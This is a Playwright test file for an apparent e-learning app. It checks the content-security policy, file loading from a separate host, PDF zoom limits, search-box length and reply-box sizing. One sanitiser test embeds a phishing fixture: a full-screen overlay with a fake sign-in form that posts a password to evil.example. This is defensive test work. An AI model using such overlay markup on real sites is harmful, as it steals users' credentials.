import type { Locator, Page } from '@playwright/test';
import { chapter as chapterView } from '../server/data/course-content';
import {
  TOUR_DONE_ENTRY,
  courseMenu,
  documentScreen,
  openCourse,
  openDocument,
} from './support/steps/course';
import { expect, storeBeforeLoad, test } from './support/infra/fixtures';
import { openLadderThread, openSafetyForum } from './support/steps/forums';
import { fieldShowsItsText } from './support/steps/lists';
import { COVERING_HTML, answer } from './support/data/unsafe-html';

/**
 * Collects every content-policy refusal of the page, across its loads: the browser's event (from
 * before the page's own scripts run) and its console report.
 */
async function watchPolicy(page: Page): Promise<string[]> {
  const refused: string[] = [];
  await page.exposeFunction('__policyRefused', (what: string) => refused.push(what));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      const report = (window as unknown as { __policyRefused(what: string): void }).__policyRefused;
      void report(`${event.violatedDirective} ${event.blockedURI} (${event.sourceFile}:${event.lineNumber})`);
    });
  });
  page.on('console', (message) => {
    if (/Content[- ]Security[- ]Policy/i.test(message.text())) refused.push(message.text());
  });
  return refused;
}

/** Every document of the safety course that has a screen, with the element its screen is drawn in. */
const SAFETY_DOCUMENTS: [chapter: string, name: string, host: string][] = [
  ['Introduction to Safety', 'Welcome to Safety', 'page-html'],
  ['Introduction to Safety', 'Safety Handbook', 'page-pdf'],
  ['Introduction to Safety', 'Safety Induction Video', 'page-video'],
  ['Introduction to Safety', 'Safety Policy Document', 'page-doc'],
  ['Hazards and Risks', 'Hazard Spotting Slides', 'page-ppt'],
  ['Hazards and Risks', 'Risk Register', 'page-excel'],
  ['Hazards and Risks', 'Warning Signs Poster', 'page-image'],
  ['Hazards and Risks', 'National Safety Portal', 'page-link'],
  ['Hazards and Risks', 'Safety Briefing Podcast', 'page-audio'],
  ['Hazards and Risks', 'Lifting Technique Video', 'page-video'],
  ['Check Your Knowledge', 'Safety Culture Poll', 'page-poll'],
  ['Check Your Knowledge', 'Course Feedback Survey', 'page-survey'],
  ['Check Your Knowledge', 'Practice Quiz', 'page-practice-test'],
  ['Check Your Knowledge', 'Final Assessment', 'page-assessment'],
  ['Check Your Knowledge', 'Interactive Safety Module', 'page-scorm'],
  ['Check Your Knowledge', 'Risk Assessment Assignment', 'page-assignment'],
];

/** The screens of the main menu and the leaderboard, opened by name, and their elements. */
const MENU_SCREENS: [name: string, host: string][] = [
  ['CoursesPage', 'page-courses'],
  ['LibraryPage', 'page-library'],
  ['ExamsPage', 'page-exams'],
  ['AchievementsPage', 'page-achievements'],
  ['QueriesPage', 'page-queries'],
  ['AnnouncementsPage', 'page-announcements'],
  ['ProfilePage', 'page-profile'],
  ['LeaderBoardPage', 'page-leader-board'],
];

test.describe('content policy', () => {
  test('the page carries a policy that nothing the app does across its screens runs into', async ({
    page,
    signIn,
  }) => {
    test.setTimeout(120_000);
    const refused = await watchPolicy(page);
    // Signed out first: the inline script of the page fetches the sign-in logo early.
    await page.goto('/');
    await expect(page.locator('page-login')).toBeVisible();
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(policy).toMatch(/script-src 'self' 'sha256-[A-Za-z0-9+/=]+'/);
    expect(policy).not.toContain("'unsafe-inline' https://www.youtube.com");
    expect(policy).toMatch(/object-src 'none'/);
    // No inline handler in the page (the production build's stylesheet link had one).
    const handlers = await page.evaluate(() =>
      [...document.querySelectorAll('*')].flatMap((element) =>
        [...element.attributes].filter((a) => a.name.startsWith('on')).map((a) => a.name),
      ),
    );
    expect(handlers).toEqual([]);
    expect(await page.evaluate(() => [...document.styleSheets].length)).toBeGreaterThan(0);

    await storeBeforeLoad(page, TOUR_DONE_ENTRY, '1');
    await signIn(page);
    await openCourse(page, 'Workplace Safety Basics');
    for (const [chapter, name, host] of SAFETY_DOCUMENTS) {
      await openDocument(page, chapter, name);
      const screen = documentScreen(page, host);
      await expect(screen).toBeVisible();
      await expect(screen.locator('.myspinner')).toHaveCount(0);
      // The libraries at work: pdf.js and its worker, the slides and the chart.
      if (host === 'page-pdf')
        await expect(screen.locator('pdf-view canvas')).toHaveAttribute('data-page', '1');
      if (host === 'page-poll') await expect(screen.locator('.poll-chart canvas')).toBeVisible();
      if (host === 'page-scorm') {
        const [player] = await Promise.all([
          page.waitForEvent('popup'),
          screen.getByRole('button', { name: 'Launch' }).click(),
        ]);
        await expect(player.locator('#launch-info')).toContainText('Document');
        await player.close();
      }
    }
    await openDocument(page, 'Hazards and Risks', 'Hazard Spotting Slides');
    await expect(documentScreen(page, 'page-ppt').locator('.swiper-slide').first()).toBeAttached();

    for (const [name, host] of MENU_SCREENS) {
      await page.goto(`/?open=${name}`);
      await expect(page.locator(host)).toBeVisible();
      await expect(page.locator(`${host} .myspinner`)).toHaveCount(0);
    }
    // The icon font of the menus and cards is drawn.
    await page.goto('/');
    await expect(page.locator('page-dashboard .dashboard-card').first()).toBeVisible();
    const iconFont = await page
      .locator('page-dashboard .fa')
      .first()
      .evaluate((icon) => getComputedStyle(icon).fontFamily);
    expect(iconFont).toContain('FontAwesome');
    await expect.poll(() => page.evaluate(() => document.fonts.check('14px FontAwesome'))).toBe(true);

    expect(refused).toEqual([]);
    // And the watch sees what the policy refuses: a script put into the page.
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.__injected = true';
      document.head.appendChild(script);
    });
    await expect.poll(() => refused.some((r) => r.startsWith('script-src'))).toBe(true);
    expect(await page.evaluate(() => (window as { __injected?: boolean }).__injected)).toBeUndefined();
  });
});

/** Plays a media element of a screen (muted, as a test may) until it has played a little. */
async function playsSome(media: Locator): Promise<void> {
  await media.evaluate(async (element: HTMLMediaElement) => {
    element.muted = true;
    await element.play();
  });
  await expect
    .poll(() => media.evaluate((element: HTMLMediaElement) => element.currentTime))
    .toBeGreaterThan(0);
}

test('files on a host of their own load: pictures, the PDF, slides, audio, video and the SCORM player', async ({
  page,
  signIn,
  standIn,
  servers,
}) => {
  const refused = await watchPolicy(page);
  // Another host and port than the API's, as a platform's storage or CDN host is.
  const files = `http://files.localhost:${servers.files}`;
  await standIn.fileOrigin(files);
  const fromFiles = new RegExp(`^${files.replaceAll('.', '\\.')}/files/`);
  const loaded = async (image: Locator) => {
    await expect(image).toHaveAttribute('src', fromFiles);
    await expect.poll(() => image.evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
  };
  await storeBeforeLoad(page, TOUR_DONE_ENTRY, '1');
  await signIn(page);
  await openCourse(page, 'Workplace Safety Basics');

  await openDocument(page, 'Introduction to Safety', 'Safety Handbook');
  await expect(documentScreen(page, 'page-pdf').locator('pdf-view canvas')).toHaveAttribute('data-page', '1');
  await openDocument(page, 'Hazards and Risks', 'Warning Signs Poster');
  await loaded(documentScreen(page, 'page-image').locator('img.document-image'));
  await openDocument(page, 'Hazards and Risks', 'Hazard Spotting Slides');
  await loaded(documentScreen(page, 'page-ppt').locator('.swiper-slide img').first());
  await openDocument(page, 'Hazards and Risks', 'Safety Briefing Podcast');
  const audio = documentScreen(page, 'page-audio').locator('audio');
  await expect(audio.locator('source')).toHaveAttribute('src', fromFiles);
  await playsSome(audio);
  await openDocument(page, 'Hazards and Risks', 'Lifting Technique Video');
  const video = documentScreen(page, 'page-video').locator('video');
  await expect(video.locator('source')).toHaveAttribute('src', fromFiles);
  await playsSome(video);
  // The launch posts its form to the player on the files' host.
  await openDocument(page, 'Check Your Knowledge', 'Interactive Safety Module');
  const [player] = await Promise.all([
    page.waitForEvent('popup'),
    documentScreen(page, 'page-scorm').getByRole('button', { name: 'Launch' }).click(),
  ]);
  await expect(player.locator('#launch-info')).toContainText('Document');
  expect(new URL(player.url()).origin).toBe(files);
  await player.close();

  expect(refused).toEqual([]);
});

test('server HTML stays in its box: no form controls, nothing laid over the app', async ({
  page,
  signIn,
  standIn,
}) => {
  const hazards = chapterView(12, 501);
  const dressedUp =
    '<p style="color: #c00; text-align: center"><b>Spot the hazard</b></p>' +
    '<div class="fake" style="position: fixed; inset: 0; top: 0; left: 0; z-index: 99999; background: white">' +
    '<a href="https://evil.example/">Session expired. Sign in again</a>' +
    '<form action="https://evil.example/steal"><input type="password" name="p"><button>Sign in</button></form>' +
    '</div>' +
    '<table><tr><td style="font-weight: bold">Exits</td></tr></table>' +
    COVERING_HTML;
  const content = { ...(hazards['content'] as object), description: dressedUp };
  await standIn.script('qv/chapter-view', { times: 1, body: answer({ ...hazards, content }) });
  await signIn(page);
  await openCourse(page, 'Workplace Safety Basics');
  await courseMenu(page).locator('ion-item.header').filter({ hasText: 'Hazards and Risks' }).click();

  const description = page.locator('page-chapter .chapter-description');
  await expect(description).toContainText('Session expired. Sign in again');
  // Ordinary formatting stays.
  await expect(description.locator('p b')).toHaveText('Spot the hazard');
  await expect(description.locator('p')).toHaveCSS('text-align', 'center');
  await expect(description.locator('p')).toHaveCSS('color', 'rgb(204, 0, 0)');
  await expect(description.locator('td')).toHaveCSS('font-weight', '700');
  // The controls are gone, and the block sits in the flow of the text.
  await expect(description.locator('input, button, form, textarea, select')).toHaveCount(0);
  const block = description.locator('div').filter({ hasText: 'Session expired' });
  await expect(block).toHaveCSS('position', 'static');
  await expect(block).toHaveCSS('z-index', 'auto');
  // Nor do blocks that the browser's parser, its dialog or the toolkit's classes would lift out.
  const covers = description.locator('[data-cover]');
  await expect(covers).toHaveCount(3);
  for (const cover of await covers.all()) {
    await expect(cover).toHaveText('Exam submitted');
    await expect(cover).toHaveCSS('position', 'static');
  }
  await expect(description.locator('dialog, [class], [open]')).toHaveCount(0);
  // What is under the header's menu button is the app's own.
  const menuButton = page.locator('page-chapter ion-menu-button').first();
  const box = (await menuButton.boundingBox())!;
  const under = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x!, y!)?.closest('.chapter-description') === null,
    [box.x + box.width / 2, box.y + box.height / 2],
  );
  expect(under).toBe(true);
});

test('a typed PDF zoom is held to the range of the zoom buttons', async ({ page, signIn }) => {
  await storeBeforeLoad(page, TOUR_DONE_ENTRY, '1');
  await signIn(page);
  await openCourse(page, 'Workplace Safety Basics');
  await openDocument(page, 'Introduction to Safety', 'Safety Handbook');
  const pdf = documentScreen(page, 'page-pdf');
  const canvas = pdf.locator('pdf-view canvas');
  const zoomField = pdf.locator('.zoom-counter ion-input input');
  await expect(canvas).toHaveAttribute('data-page', '1');
  const fitted = await canvas.evaluate((c: HTMLCanvasElement) => c.width);

  for (const [typed, shown] of [
    ['25', '3'],
    ['1e308', '3'],
    ['-4', '0'],
  ] as const) {
    await zoomField.fill(typed);
    await expect(zoomField).toHaveValue(shown);
  }
  await zoomField.fill('25');
  await expect(zoomField).toHaveValue('3');
  // Drawn at three times the fitted page, not twenty-five.
  await expect.poll(() => canvas.evaluate((c: HTMLCanvasElement) => c.width)).toBeCloseTo(fitted * 3, -1);
  // Zoom-in does nothing at the top of the range; zoom-out steps down from it.
  await pdf.locator('.fa-search-plus').click();
  await expect(zoomField).toHaveValue('3');
  await pdf.locator('.fa-search-minus').click();
  await expect(zoomField).toHaveValue('2.5');
});

test('search boxes take a name or a few words, not a page of text', async ({ page, signIn, standIn }) => {
  await signIn(page, { path: '/?open=LeaderBoardPage' });
  const board = page.locator('page-leader-board');
  await expect(board.locator('.leader-head')).toBeVisible();
  const bar = board.locator('ion-searchbar');
  await fieldShowsItsText(bar);
  const field = bar.locator('input');
  await field.fill('x'.repeat(20_000));
  await expect(field).toHaveValue('x'.repeat(100));
  await board.locator('.search-button').click();
  await expect.poll(async () => (await standIn.requests('qv/leader-board')).length).toBe(2);
  const [, searched] = await standIn.requests('qv/leader-board');
  expect(searched.path).toContain(`LeaderBoardSearch%5Bfullname%5D=${'x'.repeat(100)}`);
  expect(searched.path.length).toBeLessThan(300);
  await expect(page.locator('ion-toast')).toHaveCount(0);

  // The lists with a search bar of their own take as much.
  await page.goto('/?open=AnnouncementsPage');
  await page.locator('page-announcements .search-toggle').click();
  const search = page.locator('page-announcements ion-searchbar input');
  await expect(search).toHaveAttribute('maxlength', '100');
});

test('the reply box grows to a bound, scrolls inside, keeps Send on the screen and shrinks again', async ({
  page,
  signIn,
}) => {
  await signIn(page);
  await openSafetyForum(page);
  await openLadderThread(page);
  const thread = page.locator('page-forum-view');
  const box = thread.locator('ion-footer.comment-footer textarea');
  const send = thread.locator('ion-footer.comment-footer .foot-send');
  await expect(box).toBeVisible();
  const height = () => box.evaluate((area) => area.getBoundingClientRect().height);
  const oneLine = await height();

  await box.fill('Line\n'.repeat(3));
  await expect.poll(height).toBeGreaterThan(oneLine);
  const threeLines = await height();

  await box.fill('A long answer. '.repeat(200));
  const viewport = page.viewportSize()!;
  await expect.poll(height).toBeLessThanOrEqual(Math.round(viewport.height * 0.35) + 1);
  expect(await box.evaluate((area) => area.scrollHeight > area.clientHeight)).toBe(true);
  expect(await box.evaluate((area) => getComputedStyle(area).overflowY)).toBe('auto');
  await expect(send).toBeInViewport();

  await box.fill('Line\n'.repeat(3));
  await expect.poll(height).toBe(threeLines);
  await box.fill('');
  await expect.poll(height).toBe(oneLine);

  // Emptied by a send, without a keystroke, it shrinks too.
  await box.fill('Line\n'.repeat(3));
  await expect.poll(height).toBe(threeLines);
  await send.click();
  await expect(box).toHaveValue('');
  await expect.poll(height).toBe(oneLine);
});
